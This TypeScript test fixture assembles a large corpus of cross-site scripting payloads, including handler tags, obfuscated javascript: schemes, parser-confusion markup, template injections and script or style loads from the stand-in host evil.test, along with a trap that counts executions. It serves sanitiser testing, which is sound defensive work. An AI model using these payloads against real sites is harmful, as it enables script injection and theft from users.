// Script-injection payloads for every place that shows server text. Each one, if it ran, would call the
// page's trap `__pwn()`, or ask for an outside address (evil.test), or leave an active address behind.

const CALL = '__pwn()';
/**
 * Host must stay a non-local one under http or https: the suite counts a web request as outside by
 * its host, so a local name here would go unnoticed. It has no extension, because the payloads
 * append their own.
 */
const OUTSIDE = 'http://evil.test/x';

/**
 * Most of these tags carry what fires an event without a tap: a source that fails to load,
 * autofocus, or an open details. On tags where nothing fires, a surviving handler still shows,
 * since the suite lists every attribute whose name starts with "on".
 */
const HANDLER_TAGS = [
  (h: string) => `<img src=x ${h}>`,
  (h: string) => `<svg ${h}></svg>`,
  (h: string) => `<body ${h}>`,
  (h: string) => `<details open ${h}>`,
  (h: string) => `<video src=x ${h}></video>`,
  (h: string) => `<audio src=x ${h}></audio>`,
  (h: string) => `<input autofocus ${h}>`,
  (h: string) => `<iframe src=x ${h}></iframe>`,
  (h: string) => `<object data=x ${h}></object>`,
  (h: string) => `<marquee ${h}>m</marquee>`,
  (h: string) => `<div style="width:1px;height:1px" ${h}></div>`,
  (h: string) => `<a href=# ${h}>a</a>`,
  (h: string) => `<select autofocus ${h}></select>`,
  (h: string) => `<textarea autofocus ${h}></textarea>`,
  (h: string) => `<math><mi ${h}>x</mi></math>`,
];
/**
 * The three quoting styles, since a filter may treat each differently. The unquoted form holds
 * only while CALL has no space or ">".
 */
const HANDLERS = [
  `onerror=${CALL}`,
  `onload="${CALL}"`,
  `onfocus='${CALL}' ontoggle=${CALL} onstart=${CALL}`,
];

/**
 * Spellings that a plain prefix test can miss: mixed case, a tab inside the word, character
 * references that the HTML parser decodes in attributes, and a leading control character that URL
 * parsing strips.
 */
const SCHEMES = [
  `javascript:${CALL}`,
  `JaVaScRiPt:${CALL}`,
  `java\tscript:${CALL}`,
  `&#106;avascript:${CALL}`,
  `&#x6A;&#x61;&#x76;&#x61;script&colon;${CALL}`,
  ` \u0001javascript:${CALL}`,
  `data:text/html,<script>${CALL}</script>`,
  `data:text/html;base64,PHNjcmlwdD5fX3B3bigpPC9zY3JpcHQ+`,
  `vbscript:msgbox(1)`,
];
/**
 * Each address lands between double quotes, so a scheme with a double quote would end the
 * attribute early. The label "svg link" is also one of the two texts the suite looks for to see
 * that the corpus is on show.
 */
const CARRIERS = [
  (u: string) => `<a href="${u}">link</a>`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<form action="${u}"><button>go</button></form>`,
  (u: string) => `<a xlink:href="${u}" href="${u}">svg link</a>`,
];

/**
 * Cases that the two products below don't build: unclosed tags, text that first closes a quote,
 * textarea or title, and template expressions. The backslash in the "$" entry keeps the outer
 * braces literal, and "parent." makes a framed script call the embedding window.
 */
const HAND_WRITTEN = [
  `<script>${CALL}</script>`,
  `<SCRIPT SRC=${OUTSIDE}.js></SCRIPT>`,
  `"><script>${CALL}</script>`,
  `'><img src=x onerror=${CALL}>`,
  `<scr<script>ipt>${CALL}</scr</script>ipt>`,
  `<img src=x onerror=${CALL}//`,
  `<img src="x" onerror="${CALL}"`,
  `<svg><script>${CALL}</script></svg>`,
  `<svg><animate onbegin=${CALL} attributeName=x dur=1s>`,
  `<svg><a><animate attributeName=href values=javascript:${CALL} /><text x=20 y=20>x</text></a></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${CALL}'/></svg>#x"/></svg>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${CALL}">x</maction></math>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${CALL}>`,
  `<noscript><p title="</noscript><img src=x onerror=${CALL}>">`,
  `<template><img src=x onerror=${CALL}></template>`,
  `<!--<img src=x onerror=${CALL}>-->`,
  `<![CDATA[<img src=x onerror=${CALL}>]]>`,
  `<style>@import '${OUTSIDE}.css';</style>`,
  `<style>body{background:url(${OUTSIDE}.png)}</style>`,
  `<div style="background-image:url(${OUTSIDE}.png)">css</div>`,
  `<div style="behavior:url(${OUTSIDE}.htc);width:expression(${CALL})">ie</div>`,
  `<link rel=stylesheet href=${OUTSIDE}.css>`,
  `<link rel=import href=${OUTSIDE}.html>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${CALL}">`,
  `<base href="${OUTSIDE}/">`,
  `<embed src="javascript:${CALL}">`,
  `<iframe srcdoc="<script>parent.${CALL}</script>"></iframe>`,
  `<img srcset="${OUTSIDE}.png 1x">`,
  `<video><source onerror=${CALL}></video>`,
  `<button formaction="javascript:${CALL}">b</button>`,
  `<isindex action=javascript:${CALL} type=image>`,
  `<img src=x:x onerror&#x3D;${CALL}>`,
  `<img src=x onerror=&#95;&#95;pwn()>`,
  `\uFF1Cscript\uFF1E${CALL}\uFF1C/script\uFF1E`,
  `<img src=x onerror=${CALL}\u2028>`,
  `{{constructor.constructor('${CALL}')()}}`,
  `{{ $el.ownerDocument.defaultView.${CALL} }}`,
  `\${${CALL}}`,
  `<a href="#" onclick="${CALL}">click</a>`,
  `<form><input type=submit formaction=javascript:${CALL}></form>`,
  `<img src="${OUTSIDE}.png">`,
  `<x contenteditable onblur=${CALL}>lose focus</x>`,
  `<keygen autofocus onfocus=${CALL}>`,
  `<object data="data:text/html,<script>parent.${CALL}</script>"></object>`,
  `<img src=x onerror=eval(atob('X19wd24oKQ=='))>`,
  `<a href="jav&#x09;ascript:${CALL}">tab entity</a>`,
  `<a href="\u0000javascript:${CALL}">nul</a>`,
  `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${CALL}">long entity</a>`,
  `</textarea><script>${CALL}</script>`,
  `</title><script>${CALL}</script>`,
  `<svg/onload=${CALL}>`,
  `<img/src/onerror=${CALL}>`,
  `\uD800<img src=x onerror=${CALL}>\uDFFF`,
];

/**
 * A Set keeps the first copy and the order, and compares exactly, so payloads that differ only in
 * case both stay.
 */
function distinct(list: string[]): string[] {
  return [...new Set(list)];
}

/**
 * Every tag meets every handler (15 × 3 = 45) and every scheme every carrier (9 × 4 = 36), so one
 * new handler adds 15 payloads.
 */
export const INJECTION_CORPUS: readonly string[] = distinct([
  ...HAND_WRITTEN,
  ...HANDLER_TAGS.flatMap((tag) => HANDLERS.map((handler) => tag(handler))),
  ...SCHEMES.flatMap((scheme) => CARRIERS.map((carrier) => carrier(scheme))),
]);

/** The corpus cut into `parts` slices of about equal length, for places that show a few records. */
export function corpusSlices(parts: number): string[] {
  // Rounding up means no payload is dropped, but the last slices may be short or empty: 10
  // payloads in 4 parts give 3, 3, 3 and 1, while 6 parts give five of 2 and one empty text.
  const size = Math.ceil(INJECTION_CORPUS.length / parts);
  // With zero parts the callback never runs and the result is an empty list.
  return Array.from({ length: parts }, (_, i) => INJECTION_CORPUS.slice(i * size, (i + 1) * size).join(' '));
}

/** What the page under test is given before the app starts: the trap, and dialogs that count as a hit. */
export const TRAP_SCRIPT = `
  window.__pwned = 0;
  window.__pwn = () => { window.__pwned++; };
  for (const name of ['alert', 'confirm', 'prompt', 'print']) window[name] = () => { window.__pwned++; };
`;
